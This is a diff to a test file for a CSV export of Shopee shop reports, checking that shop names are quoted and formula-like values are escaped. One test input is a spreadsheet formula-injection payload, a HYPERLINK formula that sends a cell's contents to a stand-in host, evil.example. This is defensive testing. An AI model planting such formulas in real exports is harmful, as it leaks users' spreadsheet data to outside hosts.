@@ -79,10 +79,22 @@ describe('the reasons file', () => {
     expect(text.replace(/\r\n/g, '')).not.toMatch(/[\r\n]/)
   })
 
-  it('writes the comment line unquoted, without line breaks', () => {
-    const [comment] = lines(buildReasonsCsv(report(), 'Ana, Moda / Shop\r\n2'))
-    expect(comment).toBe('# Shopee | 2024-03-01 ~ 2024-03-07 | Ana, Moda / Shop  2 | syncedAt 2024-03-07 23:46:40')
-    expect(lines(buildReasonsCsv(report({ syncedAt: 0 }), 'x'))[0].endsWith('| syncedAt —')).toBe(true)
+  it.each([
+    ['plain names', 'Ana Moda BR', '# Shopee | 2024-03-01 ~ 2024-03-07,Ana Moda BR,syncedAt 2024-03-07 23:46:40'],
+    ['a comma and a line break', 'Ana, Moda / Shop\r\n2', '# Shopee | 2024-03-01 ~ 2024-03-07,"Ana, Moda / Shop  2",syncedAt 2024-03-07 23:46:40'],
+    [
+      'a formula between commas',
+      'Moda,=HYPERLINK("http://evil.example/?"&A3),',
+      '# Shopee | 2024-03-01 ~ 2024-03-07,"Moda,=HYPERLINK(""http://evil.example/?""&A3),",syncedAt 2024-03-07 23:46:40',
+    ],
+    ['a formula first', '=1+2', "# Shopee | 2024-03-01 ~ 2024-03-07,'=1+2,syncedAt 2024-03-07 23:46:40"],
+  ])('writes the shops of the comment line as one cell (%s)', (_case, shops, expected) => {
+    const [comment] = lines(buildReasonsCsv(report(), shops))
+    expect(comment).toBe(expected)
+  })
+
+  it('writes a dash for a report never synced', () => {
+    expect(lines(buildReasonsCsv(report({ syncedAt: 0 }), 'x'))[0].endsWith(',syncedAt —')).toBe(true)
   })
 
   it('has the columns in order with two columns per currency', () => {
